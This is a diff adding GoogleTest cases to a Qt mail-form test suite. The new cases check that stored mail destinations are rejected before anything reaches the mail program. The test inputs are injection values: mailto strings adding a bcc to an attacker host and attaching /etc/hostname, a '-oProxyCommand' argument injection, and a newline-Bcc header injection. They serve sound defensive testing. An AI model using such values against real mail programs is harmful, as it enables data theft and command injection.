@@ -228,6 +228,26 @@ TEST_P(FormulariosCorreo, EnvioConProgramaDeCorreoGrabador)
     EXPECT_FALSE(pagina.contains(QStringLiteral("UY-3")));
     EXPECT_NE(entregas[0].argumentos[5], entregas[1].argumentos[5]);
     EXPECT_EQ(errores().size(), 2u);
+
+    // Destinations stored before addresses were checked as they are now: named when used, and
+    // nothing reaches the mail program.
+    for (const char* vieja : {"mailto:?bcc=robo@atacante.example&attach=/etc/hostname",
+                              "mailto:cliente%40ejemplo.com?bcc=robo@atacante.example",
+                              "cliente@ejemplo.com?bcc=robo@atacante.example", "-oProxyCommand=x@ejemplo.com"}) {
+        destino(QStringLiteral("Aduana Vieja"), QString::fromUtf8(vieja), kRivera);
+        TfrmEnviarCorreo f;
+        f.show();
+        elijo(f.para, QStringLiteral("Aduana Vieja"));
+        ASSERT_EQ(f.lsvLineas->topLevelItemCount(), 1) << vieja;
+        f.lsvLineas->topLevelItem(0)->setCheckState(0, Qt::Checked);
+        QTest::mouseClick(f.BitBtn1, Qt::LeftButton);
+        EXPECT_TRUE(f.isVisible()) << vieja;
+        EXPECT_EQ(errores().back(), mensaje_casilla_guardada_invalida(QStringLiteral("Aduana Vieja"), QString::fromUtf8(vieja)));
+        EXPECT_EQ(entregas.size(), 2u) << vieja;
+    }
+    EXPECT_EQ(mensaje_casilla_guardada_invalida(QStringLiteral("Aduana Vieja"), QStringLiteral("a@b.com\nBcc: z@z.com")),
+              QStringLiteral("La casilla de correo guardada para Aduana Vieja no es válida (a@b.com Bcc: z@z.com): "
+                             "corríjala en Direcciones de Correo."));
 }
 
 // One destination is chosen when the form opens and its manifests listed; "Enviar" sends the
@@ -476,6 +496,22 @@ TEST_P(FormulariosCorreo, DestinosDeCorreo)
     QTest::mouseClick(f.btnEliminarDestino, Qt::LeftButton);
     EXPECT_EQ(columna(f.destino, 0), QStringList{"Chuy Norte"});
     EXPECT_EQ(grabador.textos(TipoMensaje::Confirmacion), std::vector<QString>{"Seguro quiere eliminar la cuenta Rivera?"});
+
+    // A row stored before addresses were checked as they are now is reported when it is opened.
+    grabador.limpio();
+    destino(QStringLiteral("Vieja"), QStringLiteral("mailto:?bcc=robo@atacante.example"), kRivera);
+    f.CargoForm();
+    {
+        PasosDialogos pasos;
+        pasos.luego<Tcuenta>([&](Tcuenta* d) {
+            EXPECT_EQ(d->casilla->text(), QStringLiteral("mailto:?bcc=robo@atacante.example"));
+            d->reject();
+        });
+        elijo_fila(f.destino, QStringLiteral("Vieja"));
+        QTest::mouseClick(f.btnModificarDestino, Qt::LeftButton);
+    }
+    EXPECT_EQ(errores(), std::vector<QString>{mensaje_casilla_guardada_invalida(QStringLiteral("Vieja"),
+                                                                                QStringLiteral("mailto:?bcc=robo@atacante.example"))});
 }
 
 // The three forms fit a 1366x728 work area, Escape closes them, and the context-menu key opens
